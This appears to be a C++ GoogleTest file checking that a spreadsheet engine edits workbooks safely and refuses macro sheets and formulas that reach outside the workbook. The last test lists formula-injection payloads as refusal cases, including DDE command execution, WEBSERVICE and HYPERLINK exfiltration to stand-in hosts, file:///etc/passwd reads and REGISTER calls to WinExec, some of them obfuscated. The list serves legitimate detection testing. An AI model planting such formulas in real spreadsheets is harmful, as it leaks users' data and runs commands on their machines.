// Edits of workbooks that other programs wrote: every edit changes the cell or range it
// names and nothing else, or refuses and leaves the file byte for byte as it was. openpyxl
// reads the files before and after as the independent reader.
#include "office/SpreadsheetEngine.h"

#include "TestSupport.h"
#include "common/Text.h"
#include "logic/office/PythonTestSupport.h"
#include "office/OfficeXML.h"

#include <gtest/gtest.h>

namespace zorvy::office {
namespace {

using namespace OfficeSpreadsheetEngine;
using OfficeTools::OfficeError;

// Code below wraps this in std::string before joining text to it, because a string_view has no
// operator+ with strings here. It carries no trailing newline, so the root element follows the
// declaration directly.
constexpr std::string_view kDecl = R"(<?xml version="1.0" encoding="UTF-8" standalone="yes"?>)";
constexpr std::string_view kMain = "http://schemas.openxmlformats.org/spreadsheetml/2006/main";
constexpr std::string_view kRel = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";

// Tests that add xl/sharedStrings.xml to a package from makeWorkbook insert this just before
// `</Types>`. Without it the part would fall under a general xml default, and openpyxl finds the
// shared strings by their content type, so cells with t="s" would not resolve there.
constexpr std::string_view kSharedStringsOverride =
    R"(<Override PartName="/xl/sharedStrings.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sharedStrings+xml"/>)";

// Points into the source tree. A test that edits a fixture must first copy its bytes into the
// temporary directory, as AnEditChangesOnlyTheCellItNames does, or the checked-in file itself
// would change.
std::filesystem::path fixture(const std::string& name) { return testing::sourceDir() / "tests/logic/office/fixtures" / name; }

// Turns both outcomes into one string, so a test can compare it with an exact message or with
// "(edited)" and see the real reason when they differ. Json::parse runs inside the try as well, so
// a typing error in a test's JSON also comes back as a message and not as a crash.
std::string editFailure(const std::filesystem::path& path, std::string_view command, const std::string& json) {
    try {
        edit(path, command, Json::parse(json));
    } catch (const std::exception& error) {
        return error.what();
    }
    return "(edited)";
}

// Every cell openpyxl sees a value in, one line each: sheet!ref|type|value, in order.
std::string openpyxlCells(const std::filesystem::path& path) {
    // ws._cells is openpyxl's own map from (row, column) to cell, so sorting it gives numeric row
    // order (row 10 after row 2) and creates no cells while looking. %r escapes a line break
    // inside a value, which keeps one cell on one line for withoutCell. A cell that has only a
    // style has the value None and is left out, while an empty string is printed as ''.
    const auto run = testing::runPython(
        "import sys, openpyxl\n"
        "wb = openpyxl.load_workbook(sys.argv[1])\n"
        "for ws in wb.worksheets:\n"
        "    for (r, c), cell in sorted(ws._cells.items()):\n"
        "        if cell.value is not None: print('%s!%s|%s|%r' % (ws.title, cell.coordinate, cell.data_type, cell.value))\n",
        {path.string()});
    // EXPECT and not ASSERT, because ASSERT needs a function that returns void. On a failed load
    // the returned text holds the Python traceback, since runPython joins both output streams.
    EXPECT_EQ(run.status, 0) << run.output;
    return run.output;
}

// The lines of `cells` without those of `except` (sheet!ref).
std::string withoutCell(const std::string& cells, const std::string& except) {
    // Rebuilds the text with a newline after each kept line, the same form openpyxlCells returns,
    // so the two can be compared directly. When `except` has no line, the cells come back
    // unchanged, so the call also works for a cell that was absent before the edit.
    std::string out;
    for (const std::string& line : text::split(cells, "\n")) {
        // The added "|" ends the reference: "Sheet!B3" must remove "Sheet!B3|s|'new'" but not
        // "Sheet!B30|n|1".
        if (!line.empty() && !text::startsWith(line, except + "|")) out += line + "\n";
    }
    return out;
}

// A package of hand-written parts.
std::string archive(const Package& parts) { return MiniZip::archive(OfficeXML::entries(parts)); }

// The two defaults give .rels and .xml parts a general type only. A part that has to be recognised
// as a workbook, worksheet or shared strings needs an Override in `overrides`, whose PartName
// starts with a slash.
std::string contentTypes(const std::string& overrides) {
    return std::string(kDecl) +
           R"(<Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types"><Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/><Default Extension="xml" ContentType="application/xml"/>)" +
           overrides + "</Types>";
}

// The tuple is id, type and target. The type is just the last word, joined to kRel: "worksheet"
// becomes kRel + "/worksheet". Values go in without XML escaping, so they must not hold quotes,
// `&` or `<`. A target is relative to the folder of the part that owns the relationships, or
// starts with a slash to count from the package root.
std::string relationships(const std::vector<std::tuple<std::string, std::string, std::string>>& rels) {
    std::string xml = std::string(kDecl) + R"(<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)";
    for (const auto& [id, type, target] : rels) {
        xml += "<Relationship Id=\"" + id + "\" Type=\"" + std::string(kRel) + "/" + type + "\" Target=\"" + target + "\"/>";
    }
    return xml + "</Relationships>";
}

// GoogleTest builds a new fixture object for each TEST_F, so tests do not share `dir`. Within one
// test the file name is the identity: writing the same name twice replaces the earlier workbook.
class SpreadsheetDataSafety : public ::testing::Test {
protected:
    std::filesystem::path write(const std::string& name, const std::string& bytes) {
        const auto path = dir / name;
        testing::writeFile(path, bytes);
        return path;
    }
    // An openpyxl workbook: `setup` runs with wb and ws (the active sheet, titled Sheet).
    std::filesystem::path openpyxlBook(const std::string& name, const std::string& setup) {
        const auto path = dir / name;
        // `setup` is pasted in as top-level Python, so its lines must start without indentation.
        // It can use datetime and openpyxl without importing them. The path travels as sys.argv[1]
        // and not inside the script, so it needs no Python quoting.
        const auto run = testing::runPython(
            "import sys, datetime, openpyxl\nwb = openpyxl.Workbook(); ws = wb.active; ws.title = 'Sheet'\n" + setup +
                "\nwb.save(sys.argv[1])\n",
            {path.string()});
        EXPECT_EQ(run.status, 0) << run.output;
        return path;
    }
    // The refusal of `command` on `path`, checking that the file did not change.
    std::string refusal(const std::filesystem::path& path, std::string_view command, const std::string& json) {
        // The bytes must be read before the command runs. If the command goes through after all,
        // the caller's comparison with the expected message shows "(edited)", and a changed file
        // fails here too.
        const std::string before = testing::readFile(path);
        const std::string failure = editFailure(path, command, json);
        EXPECT_EQ(testing::readFile(path), before) << failure;
        return failure;
    }
    testing::TempDir dir;
};

// A workbook whose parts lie outside xl/ (found through _rels/.rels and the workbook's
// relationships) and one whose ZIP names use backslashes read and edit like any other; what
// still cannot be read is refused and the file stays as it was.
TEST_F(SpreadsheetDataSafety, FindsTheWorkbookThroughThePackageRelationships) {
    // No part lies where a workbook usually has it, so guessing xl/workbook.xml finds nothing. The
    // path is _rels/.rels to book/main.xml, then book/_rels/main.xml.rels to the sheets and the
    // shared strings.
    Package outside;
    outside["[Content_Types].xml"] = contentTypes(
        R"(<Override PartName="/book/main.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml"/>)"
        R"(<Override PartName="/book/pages/one.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>)"
        R"(<Override PartName="/book/pages/two.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml"/>)"
        R"(<Override PartName="/book/words.xml" ContentType="application/vnd.openxmlformats-officedocument.spreadsheetml.sharedStrings+xml"/>)");
    outside["_rels/.rels"] = relationships({{"rId1", "officeDocument", "book/main.xml"}});
    outside["book/main.xml"] = std::string(kDecl) + "<workbook xmlns=\"" + std::string(kMain) + "\" xmlns:r=\"" +
                               std::string(kRel) +
                               R"("><sheets><sheet name="First" sheetId="1" r:id="rId1"/><sheet name="Second" sheetId="2" r:id="rId2"/></sheets></workbook>)";
    // Both target forms are covered: "pages/one.xml" resolves against the folder book/, while
    // "/book/pages/two.xml" counts from the package root. Both must end at names without a leading
    // slash, as the package spells them.
    outside["book/_rels/main.xml.rels"] = relationships({{"rId1", "worksheet", "pages/one.xml"},
                                                         {"rId2", "worksheet", "/book/pages/two.xml"},
                                                         {"rId3", "sharedStrings", "words.xml"}});
    outside["book/words.xml"] = std::string(kDecl) + "<sst xmlns=\"" + std::string(kMain) + "\"><si><t>shared</t></si></sst>";
    // Leaves sheetData and worksheet open; the two sheets below add their rows and the closing
    // tags.
    const std::string sheetOpen = std::string(kDecl) + "<worksheet xmlns=\"" + std::string(kMain) + "\"><sheetData>";
    outside["book/pages/one.xml"] = sheetOpen + R"(<row r="1"><c r="A1" t="s"><v>0</v></c><c r="B1"><v>5</v></c></row></sheetData></worksheet>)";
    outside["book/pages/two.xml"] = sheetOpen + R"(<row r="2"><c r="B2" t="b"><v>1</v></c></row></sheetData></worksheet>)";
    const auto path = write("outside.xlsx", archive(outside));
    // `Second` holds only B2, so its text keeps the position: an empty line for row 1, then an
    // empty column A, a tab and "true" for the boolean 1. In `First`, A1 shows entry 0 of the
    // shared strings.
    EXPECT_EQ(read(MiniZip::readValidated(testing::readFile(path)), path), "Sheet: First\nshared\t5\n\nSheet: Second\n\n\ttrue");
    const std::string before = openpyxlCells(path);
    ASSERT_EQ(editFailure(path, "set_cell", R"({"sheet": "Second", "cell": "C3", "value": "new"})"), "(edited)");
    // C3 did not exist before, so only the text after the edit has a line to remove. Had the edit
    // also written an empty-string cell somewhere, it would show up as an extra line.
    EXPECT_EQ(withoutCell(openpyxlCells(path), "Second!C3"), before);

    // The same workbook with every ZIP name written with backslashes.
    Package backslashed;
    // Only the ZIP names change. The targets and PartNames inside the parts keep their forward
    // slashes, so reading works only when both spellings lead to the same part.
    for (const auto& [name, bytes] : outside) backslashed[text::replaceAll(name, "/", "\\")] = bytes;
    const auto windows = write("backslashes.xlsx", archive(backslashed));
    EXPECT_EQ(read(MiniZip::readValidated(testing::readFile(windows)), windows),
              "Sheet: First\nshared\t5\n\nSheet: Second\n\n\ttrue");
    ASSERT_EQ(editFailure(windows, "append_row", R"({"sheet": "First", "values": [1]})"), "(edited)");
    EXPECT_EQ(read(MiniZip::readValidated(testing::readFile(windows)), windows),
              "Sheet: First\nshared\t5\n1\n\nSheet: Second\n\n\ttrue");

    // A listed worksheet whose part is missing, and a package without any workbook.
    Package missing = outside;
    // The workbook, its relationships and the content types still name the part; only its bytes
    // are gone. The command below does not mention `Second`, so the refusal protects a sheet the
    // user did not ask about.
    missing.erase("book/pages/two.xml");
    EXPECT_EQ(refusal(write("missing.xlsx", archive(missing)), "set_cell", R"({"cell": "A1", "value": 1})"),
              "The workbook lists the worksheet `Second`, but Zorvy cannot find its part in the file; it will not "
              "rewrite the workbook without it.");
    Package none;
    none["[Content_Types].xml"] = contentTypes("");
    none["docs/readme.xml"] = "<x/>";
    // The path is kept because the expected message ends with it.
    const auto nothing = write("none.xlsx", archive(none));
    EXPECT_EQ(refusal(nothing, "set_cell", R"({"cell": "A1", "value": 1})"), "Could not read Office document: " + nothing.string());
}

// SpreadsheetML written with a prefix reads by its namespace, and an edit keeps its cells.
TEST_F(SpreadsheetDataSafety, PrefixedSpreadsheetMLReadsByNamespace) {
    // Binds the main namespace to `x` and declares no default namespace, so code that looks for
    // plain `<row>` or `<c>` finds nothing in these parts.
    const std::string ns = " xmlns:x=\"" + std::string(kMain) + "\" xmlns:r=\"" + std::string(kRel) + "\"";
    // An empty sheet list still yields a package with one worksheet part, which serves as the
    // frame here. The workbook, the sheet, the shared strings and the workbook relationships are
    // then replaced by prefixed or matching ones.
    Package prefixed = MiniZip::readValidated(makeWorkbook({}, "p", "a", false));
    prefixed["xl/workbook.xml"] = std::string(kDecl) + "<x:workbook" + ns +
                                  R"(><x:sheets><x:sheet name="Data" sheetId="1" r:id="rId1"/></x:sheets></x:workbook>)";
    // The sheet mixes an inline string, a number and a shared string, and skips row 2, so gaps are
    // tested too. The merged range A5:B5 lies below the data and is outside sheetData, which an
    // edit of D4 has to leave in place.
    prefixed["xl/worksheets/sheet1.xml"] =
        std::string(kDecl) + "<x:worksheet" + ns +
        R"(><x:sheetData><x:row r="1"><x:c r="A1" t="inlineStr"><x:is><x:t>hello</x:t></x:is></x:c><x:c r="B1"><x:v>2</x:v></x:c></x:row><x:row r="3"><x:c r="C3" t="s"><x:v>0</x:v></x:c></x:row></x:sheetData><x:mergeCells count="1"><x:mergeCell ref="A5:B5"/></x:mergeCells></x:worksheet>)";
    prefixed["xl/sharedStrings.xml"] = std::string(kDecl) + "<x:sst" + ns + "><x:si><x:t>word</x:t></x:si></x:sst>";
    std::string& types = prefixed["[Content_Types].xml"];
    // rfind places the text inside the root element. If the closing tag were absent, rfind would
    // return npos and insert would throw, so a change in the generated markup shows up at once.
    types.insert(types.rfind("</Types>"), kSharedStringsOverride);
    prefixed["xl/_rels/workbook.xml.rels"] =
        relationships({{"rId1", "worksheet", "worksheets/sheet1.xml"}, {"rId2", "styles", "styles.xml"},
                       {"rId3", "sharedStrings", "sharedStrings.xml"}});
    const auto path = write("prefixed.xlsx", archive(prefixed));
    EXPECT_EQ(read(MiniZip::readValidated(testing::readFile(path)), path), "hello\t2\n\n\t\tword");
    const std::string before = openpyxlCells(path);
    // Pins the starting point to exact text. Without it, two equally empty or equally wrong
    // readings would pass the comparison after the edit.
    ASSERT_EQ(before, "Data!A1|s|'hello'\nData!B1|n|2\nData!C3|s|'word'\n");
    ASSERT_EQ(editFailure(path, "set_cell", R"({"cell": "D4", "value": 1})"), "(edited)");
    EXPECT_EQ(withoutCell(openpyxlCells(path), "Data!D4"), before);
    const auto run = testing::runPython("import sys, openpyxl\nprint(openpyxl.load_workbook(sys.argv[1]).active.merged_cells.ranges)\n",
                                        {path.string()});
    EXPECT_EQ(run.output, "[<MergedCellRange A5:B5>]\n");
}

// The workbook's properties (date1904), its theme and its custom properties (where
// sensitivity labels live) survive an edit.
TEST_F(SpreadsheetDataSafety, KeepsWorkbookPropertiesThemeAndCustomProperties) {
    // With the 1904 calendar, a stored date counts days from 1904, not 1900. If an edit dropped
    // the flag, the same number would read 1462 days earlier: 2026-03-14 would turn into
    // 2022-03-13, with no cell having changed.
    const auto path = openpyxlBook("mac.xlsx",
                                   "from openpyxl.utils.datetime import CALENDAR_MAC_1904\n"
                                   "wb.epoch = CALENDAR_MAC_1904\n"
                                   "ws['A1'] = datetime.datetime(2026, 3, 14); ws['A1'].number_format = 'yyyy-mm-dd'\n");
    // Add a custom properties part with a sensitivity label, as Office writes it.
    Package package = MiniZip::readValidated(testing::readFile(path));
    // Kept as its own string so that the part can be compared byte for byte after the edit. It
    // takes three entries to belong to the package: the part, a relationship in _rels/.rels and an
    // Override in the content types.
    const std::string custom =
        std::string(kDecl) +
        R"(<Properties xmlns="http://schemas.openxmlformats.org/officeDocument/2006/custom-properties" xmlns:vt="http://schemas.openxmlformats.org/officeDocument/2006/docPropsVTypes"><property fmtid="{D5CDD505-2E9C-101B-9397-08002B2CF9AE}" pid="2" name="MSIP_Label_0b1c_Enabled"><vt:lpwstr>true</vt:lpwstr></property></Properties>)";
    package["docProps/custom.xml"] = custom;
    std::string& rootRels = package["_rels/.rels"];
    rootRels.insert(rootRels.rfind("</Relationships>"),
                    R"(<Relationship Id="rIdC" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/custom-properties" Target="docProps/custom.xml"/>)");
    std::string& types = package["[Content_Types].xml"];
    types.insert(types.rfind("</Types>"),
                 R"(<Override PartName="/docProps/custom.xml" ContentType="application/vnd.openxmlformats-officedocument.custom-properties+xml"/>)");
    testing::writeFile(path, archive(package));
    // Taken from the in-memory package, which the edit of the file on disk does not touch, so it
    // remains the earlier state.
    const std::string theme = package.at("xl/theme/theme1.xml");

    ASSERT_EQ(editFailure(path, "set_cell", R"({"cell": "B2", "value": 5})"), "(edited)");
    const Package after = MiniZip::readValidated(testing::readFile(path));
    // Looks for the exact spelling, so this also fails if the flag is kept but written another
    // way, such as date1904="true".
    EXPECT_NE(after.at("xl/workbook.xml").find(R"(<workbookPr date1904="1"/>)"), std::string::npos);
    EXPECT_EQ(after.at("xl/theme/theme1.xml"), theme);
    EXPECT_EQ(after.at("docProps/custom.xml"), custom);
    // The checks above look at single parts; this one catches an edit that leaves broken XML in a
    // part nobody compares. Other entries, such as images, are not XML and are skipped.
    for (const auto& [name, text] : after) {
        if (text::endsWith(name, ".xml") || text::endsWith(name, ".rels")) EXPECT_EQ(OfficeXML::wellFormednessError(text), std::nullopt) << name;
    }
    // An unchanged custom.xml is of no use if nothing points to it, so the script also looks for
    // its relationship and its Override. The epoch and the date of A1 are checked together, since
    // each could be right while the other is wrong.
    const auto run = testing::runPython(
        "import sys, openpyxl, zipfile\n"
        "wb = openpyxl.load_workbook(sys.argv[1])\n"
        "print(wb.epoch.year, wb.active['A1'].value, wb.active['B2'].value, wb.loaded_theme is not None)\n"
        "z = zipfile.ZipFile(sys.argv[1])\n"
        "print('custom-properties' in z.read('_rels/.rels').decode(), '/docProps/custom.xml' in z.read('[Content_Types].xml').decode())\n",
        {path.string()});
    EXPECT_EQ(run.output, "1904 2026-03-14 00:00:00 5 True\nTrue True\n");
}

// An edit of one cell leaves every other cell of the workbook as it was, with its type, and
// writes no cell that was absent: files of openpyxl, LibreOffice and this engine.
TEST_F(SpreadsheetDataSafety, AnEditChangesOnlyTheCellItNames) {
    // The sheet has the gaps an edit could disturb: rows 3 and 4 are absent, B5 and C5 are missing
    // between A5 and D5, and B6 has a font but no value. E5 is a formula, which has to stay one.
    const auto made = openpyxlBook("openpyxl.xlsx",
                                   "ws['A1'] = 'text'; ws['C1'] = 3; ws['A2'] = True; ws['B2'] = 2.5\n"
                                   "ws['A5'] = 'after empty rows'; ws['D5'] = -1; ws['E5'] = '=C1+1'\n"
                                   "from openpyxl.styles import Font\nws['B6'].font = Font(bold=True)\n"
                                   "wb.create_sheet('Two')['C9'] = 'z'\n");
    // Edits run on this copy, not on the fixture in the source tree.
    const auto libreOffice = write("libreoffice.xlsx", testing::readFile(fixture("libreoffice-mixed.xlsx")));
    // The empty second row and the null in the third check that absent cells stay absent when this
    // engine rewrites its own file. The edit of B2 below lands in that empty row.
    const Json content = Json::parse(R"({"sheets": [{"name": "Ours", "rows": [["inline", 1, true], [], [null, "x"]]}]})");
    const auto ours = write("ours.xlsx", create(&content, "ours", "Zorvy AI", false));
    // Each case is the file, the arguments of set_cell and the cell that may change, spelled as
    // openpyxlCells prints it. The third entry has to match the sheet and cell in the JSON, or the
    // comparison would hide the wrong line.
    const std::tuple<std::filesystem::path, const char*, const char*> cases[] = {
        {made, R"({"cell": "B3", "value": "new"})", "Sheet!B3"},
        {made, R"({"sheet": "Two", "cell": "A1", "value": 9})", "Two!A1"},
        {libreOffice, R"({"cell": "C1", "value": 43})", "Mixed!C1"},
        {libreOffice, R"({"cell": "H9", "value": true})", "Mixed!H9"},
        {ours, R"({"cell": "B2", "value": 2})", "Ours!B2"},
    };
    for (const auto& [path, arguments, changed] : cases) {
        // Read anew for each case, because `made` and `libreOffice` occur twice and already carry
        // the earlier edit the second time.
        const std::string before = openpyxlCells(path);
        // Two empty texts would compare as equal, so the file must show at least one cell for the
        // check below to mean something.
        ASSERT_FALSE(before.empty());
        ASSERT_EQ(editFailure(path, "set_cell", arguments), "(edited)") << arguments;
        // The cell is removed from both sides, since it may have held an older value that would
        // otherwise count as a difference.
        EXPECT_EQ(withoutCell(openpyxlCells(path), changed), withoutCell(before, changed)) << path << " " << arguments;
    }
    // Clearing and formatting touch only their range.
    const std::string before = openpyxlCells(libreOffice);
    ASSERT_EQ(editFailure(libreOffice, "clear_range", R"({"range": "A2:B2"})"), "(edited)");
    ASSERT_EQ(editFailure(libreOffice, "format_range", R"({"range": "G1:G3", "style": "bold"})"), "(edited)");
    // One comparison covers both edits. A2 and B2 must be gone, and making G1:G3 bold must neither
    // change a value nor its type, nor leave empty strings in cells that had none.
    EXPECT_EQ(openpyxlCells(libreOffice), withoutCell(withoutCell(before, "Mixed!A2"), "Mixed!B2"));
}

// Phonetic guides are reading aids, not text; CDATA sections are text.
TEST_F(SpreadsheetDataSafety, TextAsExcelShowsIt) {
    Package package = MiniZip::readValidated(makeWorkbook({}, "p", "a", false));
    package["xl/sharedStrings.xml"] =
        std::string(kDecl) + "<sst xmlns=\"" + std::string(kMain) +
        R"("><si><t>株式会社</t><rPh sb="0" eb="4"><t>カブシキカイシャ</t></rPh><phoneticPr fontId="1"/></si><si/><si><t>a&#10;b &amp; c</t></si></sst>)";
    // The part alone is not enough: the workbook finds its shared strings through this
    // relationship, and the content types need the matching Override below.
    std::string& rels = package["xl/_rels/workbook.xml.rels"];
    rels.insert(rels.rfind("</Relationships>"),
                R"(<Relationship Id="rId9" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/sharedStrings" Target="sharedStrings.xml"/>)");
    std::string& types = package["[Content_Types].xml"];
    types.insert(types.rfind("</Types>"), kSharedStringsOverride);
    std::string& sheet = package["xl/worksheets/sheet1.xml"];
    // A1, C1 and D1 use the entries 0, 1 and 2. Entry 1 is an empty `<si/>` that still takes a
    // number; if a reader skipped it, C1 would show the text meant for D1, and index 2 would point
    // past the end.
    sheet = text::replaceAll(
        sheet, "<sheetData>",
        R"(<sheetData><row r="1"><c r="A1" t="s"><v>0</v></c><c r="B1" t="inlineStr"><is><t><![CDATA[x<y & z]]></t></is></c><c r="C1" t="s"><v>1</v></c><c r="D1" t="s"><v>2</v></c></row>)");
    const auto path = write("phonetic.xlsx", archive(package));
    // The reading aid in rPh must not appear behind the first text. C1 is empty, hence two tabs in
    // a row, and `&#10;` in D1 becomes a real line break inside the cell and not a new row.
    EXPECT_EQ(read(MiniZip::readValidated(testing::readFile(path)), path), "株式会社\tx<y & z\t\ta\nb & c");
    // A2 opens a new row, so row 1 with its CDATA and shared strings is not what the edit writes.
    ASSERT_EQ(editFailure(path, "set_cell", R"({"cell": "A2", "value": 1})"), "(edited)");
    // The empty shared string of C1, in a row the edit does not write, stays a cell.
    EXPECT_EQ(openpyxlCells(path),
              "Sheet1!A1|s|'株式会社'\nSheet1!B1|s|'x<y & z'\nSheet1!C1|s|''\nSheet1!D1|s|'a\\nb & c'\nSheet1!A2|n|1\n");
}

// Excel 4 macro sheets are refused like macro projects, wherever they are named.
TEST_F(SpreadsheetDataSafety, MacroSheetsAreNotRewritten) {
    const std::string message =
        "This workbook contains Excel 4 macro sheets. Zorvy will not rewrite it because that could destroy macro code; "
        "use Microsoft Excel.";
    Package package = MiniZip::readValidated(makeWorkbook({}, "m", "a", true));
    std::string& book = package["xl/workbook.xml"];
    // Lists the macro sheet next to the normal one. Its kind shows only in the type of
    // relationship rId7 and in the part itself, not in this element.
    book = text::replaceAll(book, "</sheets>", R"(<sheet name="Macro1" sheetId="2" r:id="rId7"/></sheets>)");
    std::string& rels = package["xl/_rels/workbook.xml.rels"];
    rels.insert(rels.rfind("</Relationships>"),
                R"(<Relationship Id="rId7" Type="http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet" Target="macrosheets/sheet1.xml"/>)");
    package["xl/macrosheets/sheet1.xml"] = std::string(kDecl) + "<xm:macrosheet xmlns:xm=\"http://schemas.microsoft.com/office/excel/2006/main\"/>";
    // The same bytes under both extensions: the refusal has to come from the contents, not from
    // the file name.
    for (const char* name : {"macro.xlsm", "macro.xlsx"}) {
        EXPECT_EQ(refusal(write(name, archive(package)), "set_cell", R"({"cell": "A1", "value": 1})"), message) << name;
    }
    // The part alone, not listed in the workbook, is refused too.
    Package unlisted = MiniZip::readValidated(makeWorkbook({}, "m", "a", true));
    // Nothing refers to this part, and its content says nothing about macros, so only its place
    // under xl/macrosheets/ can lead to the refusal.
    unlisted["xl/macrosheets/sheet1.xml"] = "<x/>";
    EXPECT_EQ(refusal(write("unlisted.xlsm", archive(unlisted)), "append_row", R"({"values": [1]})"), message);
}

// A sheet whose name holds an attribute's spelling is a sheet like any other: it reads,
// survives an edit of another sheet and a write and re-read of the model.
TEST_F(SpreadsheetDataSafety, NoSheetIsLostToItsName) {
    const Json content = Json::parse(R"({"sheets": [{"name": "Data", "rows": [["kept"]]}, {"name": "Other", "rows": [[1]]}]})");
    Package package = MiniZip::readValidated(create(&content, "names", "Zorvy AI", false));
    package["xl/workbook.xml"] = text::replaceAll(package["xl/workbook.xml"], R"(name="Data")", R"(name="Data r:id=")");
    const auto path = write("names.xlsx", archive(package));
    // Searching the tag for the text `r:id=` would stop inside the name and find no usable id, and
    // the sheet would vanish. The count is checked before the edit, so a failure here points to
    // reading and not to writing.
    ASSERT_EQ(parseWorkbook(MiniZip::readValidated(testing::readFile(path))).size(), 2u);
    ASSERT_EQ(editFailure(path, "set_cell", R"({"sheet": "Other", "cell": "B1", "value": 2})"), "(edited)");
    const auto sheets = parseWorkbook(MiniZip::readValidated(testing::readFile(path)));
    ASSERT_EQ(sheets.size(), 2u);
    EXPECT_EQ(sheets[0].name, "Data r:id=");
    EXPECT_EQ(sheets[0].rows[0][0].value, "kept");
    // The fuzzer's property: a workbook that reads 2 sheets reads 2 after a write.
    for (const char* name : {"a r:id=", "b r:id=\"rId1\"", "c' r:id='rId2", "d sheetId=", " r:id="}) {
        // Two sheets without rows are enough, as only the names matter. Some hold double or single
        // quotes, so writing has to escape them and reading has to undo it without ending the
        // attribute early.
        const std::vector<Sheet> two{Sheet{name, {}, {}, 0, false}, Sheet{"plain", {}, {}, 0, false}};
        EXPECT_EQ(parseWorkbook(MiniZip::readValidated(makeWorkbook(two, "t", "a", false))).size(), 2u) << name;
    }
    // The fuzzer's finding: the relationship id before a name that spells one.
    Package found;
    // parseWorkbook takes the package directly, so it needs no ZIP, content types or namespaces.
    // Here the id stands before the name, the reverse of the case above, and both ids lead to the
    // same part, which must still count as two sheets.
    found["xl/workbook.xml"] = R"(<workbook><sheets><sheet r:id="rId1" name="a r:id="/><sheet r:id="rId2" name="b"/></sheets></workbook>)";
    found["xl/_rels/workbook.xml.rels"] =
        R"(<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/><Relationship Id="rId2" Target="worksheets/sheet1.xml"/></Relationships>)";
    found["xl/worksheets/sheet1.xml"] = R"(<worksheet><sheetData><row r="1"><c r="A1"><v>1</v></c></row></sheetData></worksheet>)";
    // From here to the end of the test this variable hides the function `read`.
    const auto read = parseWorkbook(found);
    ASSERT_EQ(read.size(), 2u);
    EXPECT_EQ(parseWorkbook(MiniZip::readValidated(makeWorkbook(read, "t", "a", false))).size(), 2u);
    EXPECT_EQ(OfficeXML::attribute(R"(<sheet name="Data r:id=" sheetId="1" r:id="rId1"/>)", "r:id"), "rId1");
    // The value in single quotes holds a complete r:id="rId9". The answer has to be rId1, so the
    // search must step over whole values and not just over double quotes.
    EXPECT_EQ(OfficeXML::attribute(R"(<sheet name='x r:id="rId9"' r:id="rId1"/>)", "r:id"), "rId1");
}

// Formulas that reach outside the workbook are refused whatever their spelling; formulas
// that stay inside it pass.
TEST_F(SpreadsheetDataSafety, FormulasThatReachOutsideAreRefused) {
    // Each pair is a formula without its leading `=` and the exact reason expected. Names have to
    // match after soft hyphens, zero-width spaces and full-width letters are folded away. Where
    // the argument of INFO or CELL is a cell, as in INFO(A1), the formula is refused because its
    // value cannot be known from the formula; a harmless literal such as INFO("numfile") passes in
    // the list below.
    const std::pair<const char*, const char*> refused[] = {
        {R"(_xlfn._xlws.WEBSERVICE("http://x/"&A1))", "the function WEBSERVICE"},
        {R"(_xlfn.STOCKHISTORY("MSFT",TODAY()))", "the function STOCKHISTORY"},
        {R"(DDE("soffice";"file:///etc/passwd";"A1"))", "the function DDE"},
        {R"(cmd|' /C calc'!A0)", "a DDE link"},
        {R"(cmd|calc!A0)", "a DDE link"},
        {R"(INDIRECT("'file:///home/u/secret.ods'#$Sheet1.A1"))", "a reference to another file or a URL"},
        {R"(INDIRECT("[other.xlsx]Sheet1!A1"))", "a reference to another file or a URL"},
        {R"(HYPERLINK("file:///etc/passwd","open"))", "a reference to another file or a URL"},
        {R"(HYPERLINK("\\server\share\x.xlsx"))", "a reference to another file or a URL"},
        {R"('C:\data\[b.xlsx]S'!A1)", "a reference to another file or a URL"},
        {"Book1.xlsx!MyName", "a reference to another file or a URL"},
        {"SUM(budget.XLSM!Total)*2", "a reference to another file or a URL"},
        {"'Q1 Book.ods'!A1", "a reference to another file or a URL"},
        {R"(REGISTER("kernel32","WinExec","JCJ"))", "the function REGISTER"},
        {R"(_xlfn.REGISTER.ID("user32","MessageBoxA"))", "the function REGISTER.ID"},
        // Spellings a spreadsheet may read as the same names, and the calls that send or tell.
        {"WEB\u00ADSERVICE(\"http://x/\"&A1)", "the function WEBSERVICE"},
        {"\uFF37\uFF25\uFF22\uFF33\uFF25\uFF32\uFF36\uFF29\uFF23\uFF25(\"http://x/\")", "the function WEBSERVICE"},
        {"W\u200BEBSERVICE(\"http://x/\")", "the function WEBSERVICE"},
        {"\uFF02x\uFF02&WEBSERVICE(\"http://x/\")", "the function WEBSERVICE"},
        {R"(IMPORTDATA("https://x.example/a.csv"))", "the function IMPORTDATA"},
        {R"(IMPORTXML("https://x.example/","//a"))", "the function IMPORTXML"},
        {R"(INFO("directory"))", "the function INFO, which tells about the computer"},
        {R"(info( "osversion" ))", "the function INFO, which tells about the computer"},
        {R"(INFO(A1))", "the function INFO, which tells about the computer"},
        {R"(CELL("filename"))", "the function CELL with \"filename\", which tells where the file lies"},
        {R"(CELL("FileName",A1))", "the function CELL with \"filename\", which tells where the file lies"},
        {R"(CELL(B1,A1))", "the function CELL with \"filename\", which tells where the file lies"},
        {R"(HYPERLINK("http://x.example/?q="&A1))", "a link whose address is made of the workbook's contents"},
        {R"(HYPERLINK(CONCAT("https://x.example/",A1),"go"))", "a link whose address is made of the workbook's contents"},
        {R"("https://x.example/?q="&A1)", "a link whose address is made of the workbook's contents"},
        {R"(TEXTJOIN("",TRUE,"mailto:a@x.example?body=",A1:A9))", "a link whose address is made of the workbook's contents"},
    };
    for (const auto& [formula, reason] : refused) EXPECT_EQ(externalReach(formula), std::string(reason)) << formula;
    // Near misses that a broader match would refuse: REGISTERED_TOTAL starts with REGISTER, MYINFO
    // ends with INFO, `a|b` and `Book1.xlsx!x` stand inside plain strings, and 'Q1.2024' is a
    // sheet name with a dot. HYPERLINK(B2,"open") passes, while joining a fixed address to A1 is
    // refused above.
    for (const char* formula : {"SUM(A1:A3)", R"(HYPERLINK("https://example.com","site"))", R"(INDIRECT("B"&ROW()))",
